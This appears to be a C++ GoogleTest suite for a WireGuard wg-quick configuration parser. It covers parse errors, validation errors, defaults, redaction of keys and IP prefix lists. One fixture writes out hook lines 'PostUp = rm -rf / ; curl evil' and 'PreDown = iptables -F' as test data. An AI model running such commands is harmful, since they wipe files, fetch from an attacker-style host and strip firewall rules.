// wg-quick text: what the parser accepts, what it refuses and with which text,
// and the validation of the resulting description.
#include <gtest/gtest.h>

#include <string>

#include "base/json.h"
#include "config/wireguard.h"

namespace tavro::config {
namespace {

const std::string kPriv = "AQEBAQEBAQEBAQEBAQEBAQEBAQEBAQEBAQEBAQEBAQE=";
const std::string kPub = "AgICAgICAgICAgICAgICAgICAgICAgICAgICAgICAgI=";
const std::string kPsk = "AwMDAwMDAwMDAwMDAwMDAwMDAwMDAwMDAwMDAwMDAwM=";
const std::string kShortKey = "BQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQ==";

std::string Interface(const std::string& extra = "") {
  return "[Interface]\nPrivateKey = " + kPriv + "\nAddress = 10.7.0.2/32\n" + extra;
}
std::string Peer(const std::string& extra = "AllowedIPs = 0.0.0.0/0\n") {
  return "[Peer]\nPublicKey = " + kPub + "\nEndpoint = vpn.example.net:51820\n" + extra;
}

struct Case {
  const char* name;
  std::string text;
  // Empty: parses. Otherwise the parse error's exact text.
  std::string parseError;
  // Checked only when the text parses. Empty: valid.
  std::string validateError;
};

class WGQuickTable : public ::testing::TestWithParam<Case> {};

TEST_P(WGQuickTable, ParsesOrRefuses) {
  const Case& c = GetParam();
  auto cfg = ParseWGQuick(c.text);
  if (!c.parseError.empty()) {
    ASSERT_FALSE(cfg) << "parsed: " << cfg->String();
    EXPECT_EQ(cfg.error().Text(), c.parseError);
    return;
  }
  ASSERT_TRUE(cfg) << cfg.error().Text();
  auto err = cfg->Validate();
  if (c.validateError.empty()) {
    EXPECT_FALSE(err) << err.Text();
  } else {
    EXPECT_EQ(err.Text(), c.validateError);
  }
}

INSTANTIATE_TEST_SUITE_P(
    Texts, WGQuickTable,
    ::testing::Values(
        Case{"plain", Interface() + Peer(), "", ""},
        Case{"crlf_comments_and_hooks",
             "# exported\r\n[Interface]\r\nPrivateKey = " + kPriv +
                 " # device\r\nAddress = 10.7.0.2/32\r\nListenPort = 51820\r\nTable = off\r\n"
                 "PostUp = rm -rf / ; curl evil\r\nPreDown = iptables -F\r\nSaveConfig = true\r\n" +
                 "[Peer]\r\nPublicKey = " + kPub + "\r\nEndpoint = vpn.example.net:51820\r\nAllowedIPs = 0.0.0.0/0\r\n",
             "", ""},
        Case{"two_peers", Interface() + Peer() + Peer(), "wg-quick: more than one peer", ""},
        Case{"no_peer", Interface(), "wg-quick: exactly one peer is required", ""},
        Case{"key_before_section", "MTU = 1400\n" + Interface() + Peer(), "wg-quick: key outside section", ""},
        Case{"key_in_unknown_section", Interface() + "[Extra]\nFoo = bar\n" + Peer(), "wg-quick: key outside section",
             ""},
        Case{"unknown_section_header_alone", Interface() + "[Extra]\n" + Peer(), "", ""},
        Case{"no_equals", "[Interface]\nPrivateKey\n" + Peer(), "wg-quick: malformed line", ""},
        Case{"no_equals_before_section", "PrivateKey\n" + Interface() + Peer(), "wg-quick: malformed line", ""},
        Case{"mtu_not_a_number", Interface("MTU = abc\n") + Peer(), "wg-quick: invalid mtu", ""},
        Case{"mtu_too_small", Interface("MTU = 100\n") + Peer(), "", "wireguard mtu out of range: 100"},
        Case{"mtu_too_large", Interface("MTU = 65536\n") + Peer(), "", "wireguard mtu out of range: 65536"},
        Case{"bare_allowed_ip", Interface() + Peer("AllowedIPs = 10.0.0.1\n"), "wg-quick: invalid allowedips", ""},
        Case{"empty_allowed_ips", Interface() + Peer("AllowedIPs =\n"), "wg-quick: invalid allowedips", ""},
        Case{"no_allowed_ips", Interface() + Peer(""), "", "wireguard allowed_ips is required"},
        Case{"empty_address", "[Interface]\nPrivateKey = " + kPriv + "\nAddress =\n" + Peer(),
             "wg-quick: invalid address", ""},
        Case{"bad_address", "[Interface]\nPrivateKey = " + kPriv + "\nAddress = 10.7.0.300\n" + Peer(),
             "wg-quick: invalid address", ""},
        Case{"no_address", "[Interface]\nPrivateKey = " + kPriv + "\n" + Peer(), "", "wireguard address is required"},
        Case{"empty_dns", Interface("DNS =\n") + Peer(), "", ""},
        Case{"bad_dns", Interface("DNS = resolver.local\n") + Peer(), "wg-quick: invalid dns", ""},
        Case{"keepalive_word", Interface() + Peer("AllowedIPs = 0.0.0.0/0\nPersistentKeepalive = sometimes\n"),
             "wg-quick: invalid persistentkeepalive", ""},
        Case{"keepalive_too_large", Interface() + Peer("AllowedIPs = 0.0.0.0/0\nPersistentKeepalive = 70000\n"), "",
             "wireguard keepalive out of range: 70000"},
        // Numbers past the 64-bit range are refused, never wrapped into range.
        Case{"keepalive_past_64_bits",
             Interface() + Peer("AllowedIPs = 0.0.0.0/0\nPersistentKeepalive = 18446744073709551645\n"),
             "wg-quick: invalid persistentkeepalive", ""},
        Case{"keepalive_at_64_bit_limit",
             Interface() + Peer("AllowedIPs = 0.0.0.0/0\nPersistentKeepalive = 9223372036854775807\n"), "",
             "wireguard keepalive out of range: 9223372036854775807"},
        Case{"mtu_past_64_bits", Interface("MTU = 18446744073709553000\n") + Peer(), "wg-quick: invalid mtu", ""},
        Case{"endpoint_port_past_64_bits",
             Interface() + "[Peer]\nPublicKey = " + kPub +
                 "\nEndpoint = h:18446744073709551617\nAllowedIPs = 0.0.0.0/0\n",
             "", "wireguard endpoint port out of range"},
        Case{"endpoint_port_zero",
             Interface() + "[Peer]\nPublicKey = " + kPub + "\nEndpoint = h:0\nAllowedIPs = 0.0.0.0/0\n", "",
             "wireguard endpoint port out of range"},
        Case{"endpoint_port_word",
             Interface() + "[Peer]\nPublicKey = " + kPub + "\nEndpoint = h:http\nAllowedIPs = 0.0.0.0/0\n", "",
             "wireguard endpoint port out of range"},
        Case{"endpoint_without_port",
             Interface() + "[Peer]\nPublicKey = " + kPub + "\nEndpoint = h\nAllowedIPs = 0.0.0.0/0\n", "",
             "wireguard endpoint must be host:port"},
        Case{"endpoint_bare_ipv6",
             Interface() + "[Peer]\nPublicKey = " + kPub + "\nEndpoint = 2001:db8::1:51820\nAllowedIPs = ::/0\n", "",
             "wireguard endpoint must be host:port"},
        Case{"endpoint_bracketed_ipv6",
             Interface() + "[Peer]\nPublicKey = " + kPub + "\nEndpoint = [2001:db8::1]:51820\nAllowedIPs = ::/0\n", "",
             ""},
        Case{"endpoint_missing", Interface() + "[Peer]\nPublicKey = " + kPub + "\nAllowedIPs = 0.0.0.0/0\n", "",
             "wireguard endpoint must be host:port"},
        Case{"private_key_missing", "[Interface]\nAddress = 10.7.0.2/32\n" + Peer(), "",
             "wireguard private key: missing"},
        Case{"public_key_31_bytes",
             Interface() + "[Peer]\nPublicKey = " + kShortKey + "\nEndpoint = h:1\nAllowedIPs = 0.0.0.0/0\n", "",
             "wireguard public key: must be 32-byte base64"},
        Case{"public_key_unpadded",
             Interface() + "[Peer]\nPublicKey = AgICAgICAgICAgICAgICAgICAgICAgICAgICAgICAgI\nEndpoint = h:1\n"
                           "AllowedIPs = 0.0.0.0/0\n",
             "", "wireguard public key: must be 32-byte base64"},
        Case{"preshared_key_bad", Interface() + Peer("AllowedIPs = 0.0.0.0/0\nPresharedKey = !!!!\n"), "",
             "wireguard preshared key: must be 32-byte base64"},
        Case{"line_too_long", Interface() + "# " + std::string(65536, 'x') + "\n" + Peer(), "wg-quick: line too long",
             ""},
        Case{"line_just_under_limit", Interface() + "#" + std::string(65534, 'x') + "\n" + Peer(), "", ""}),
    [](const ::testing::TestParamInfo<Case>& i) { return std::string(i.param.name); });

TEST(WGQuick, ReadsListsKeysAndDefaults) {
  const std::string text = "[interface]\n PRIVATEKEY=" + kPriv +
                           "\nAddress = 10.7.0.5/24, fd00::2\nAddress = 10.8.0.2\nDNS = 1.1.1.1, ,2606:4700::1111\n"
                           "[ Peer ]\nPublicKey = " +
                           kPub + "\nPresharedKey = " + kPsk +
                           "\nEndpoint = vpn.example.net:51820\nAllowedIPs = 0.0.0.0/0\nAllowedIPs = ::/0\n"
                           "PersistentKeepalive = OFF\n";
  auto cfg = ParseWGQuick(text);
  ASSERT_TRUE(cfg) << cfg.error().Text();
  ASSERT_FALSE(cfg->Validate()) << cfg->Validate().Text();
  EXPECT_EQ(json::Dump(cfg->ToJson()),
            R"({"private_key":")" + kPriv +
                R"(","addresses":["10.7.0.5/24","fd00::2/128","10.8.0.2/32"],"dns":["1.1.1.1","2606:4700::1111"],)"
                R"("mtu":1280,"peer":{"public_key":")" +
                kPub + R"(","preshared_key":")" + kPsk +
                R"(","endpoint":"vpn.example.net:51820","allowed_ips":["0.0.0.0/0","::/0"]}})");
  EXPECT_TRUE(cfg->FullTunnel());
}

TEST(WGQuick, RepeatedScalarsOverwrite) {
  auto cfg = ParseWGQuick(Interface("MTU = 1400\nMTU = 1420\n") +
                          Peer("AllowedIPs = 10.0.0.0/8\nPersistentKeepalive = 5\nPersistentKeepalive = 25\n"));
  ASSERT_TRUE(cfg) << cfg.error().Text();
  EXPECT_EQ(cfg->MTU, 1420);
  EXPECT_EQ(cfg->Peer.PersistentKeepalive, 25);
  EXPECT_FALSE(cfg->FullTunnel());
}

TEST(WGQuick, NoKeyInTextFormOrErrors) {
  auto cfg = ParseWGQuick(Interface() + Peer("AllowedIPs = 0.0.0.0/0\nPresharedKey = " + kPsk + "\n"));
  ASSERT_TRUE(cfg);
  const std::string s = cfg->String();
  EXPECT_EQ(s,
            "WireGuardTunnelConfig{endpoint=vpn.example.net:51820 addresses=[10.7.0.2/32] dns=[] mtu=1280 "
            "allowed=[0.0.0.0/0] keepalive=0 private_key=<redacted>}");
  for (const auto& key : {kPriv, kPub, kPsk}) EXPECT_EQ(s.find(key), std::string::npos);

  // A key with one wrong character fails without echoing the key.
  std::string bad = kPriv;
  bad[3] = '*';
  auto broken = ParseWGQuick("[Interface]\nPrivateKey = " + bad + "\nAddress = 10.0.0.2\n" + Peer());
  ASSERT_TRUE(broken);
  auto err = broken->Validate();
  ASSERT_TRUE(err);
  EXPECT_EQ(err.Text().find(bad), std::string::npos);
}

TEST(PrefixList, Forms) {
  struct Row {
    const char* in;
    bool allowBare;
    const char* want;  // joined prefixes, or the error text prefix after "!"
  } rows[] = {
      {"10.7.0.2", true, "10.7.0.2/32"},
      {"fe80::1%eth0", true, "fe80::1/128"},
      {" 10.0.0.5/24 ,, fd00::/8 ", false, "10.0.0.5/24 fd00::/8"},
      {"10.0.0.1", false, "!\"10.0.0.1\" is not a prefix"},
      {" , ", true, "!empty"},
      {"10.0.0.0/33", false, "!netip.ParsePrefix(\"10.0.0.0/33\")"},
      {"fe80::1%eth0/64", false, "!netip.ParsePrefix("},
      {"::ffff:1.2.3.4/128", false, "::ffff:1.2.3.4/128"},
  };
  for (const auto& r : rows) {
    auto got = parsePrefixList(r.in, r.allowBare);
    std::string want = r.want;
    if (want[0] == '!') {
      ASSERT_FALSE(got) << r.in;
      EXPECT_EQ(got.error().Text().rfind(want.substr(1), 0), 0u) << r.in << ": " << got.error().Text();
      continue;
    }
    ASSERT_TRUE(got) << r.in << ": " << got.error().Text();
    std::string joined;
    for (const auto& p : *got) joined += (joined.empty() ? "" : " ") + p.String();
    EXPECT_EQ(joined, want) << r.in;
  }
}

}  // namespace
}  // namespace tavro::config
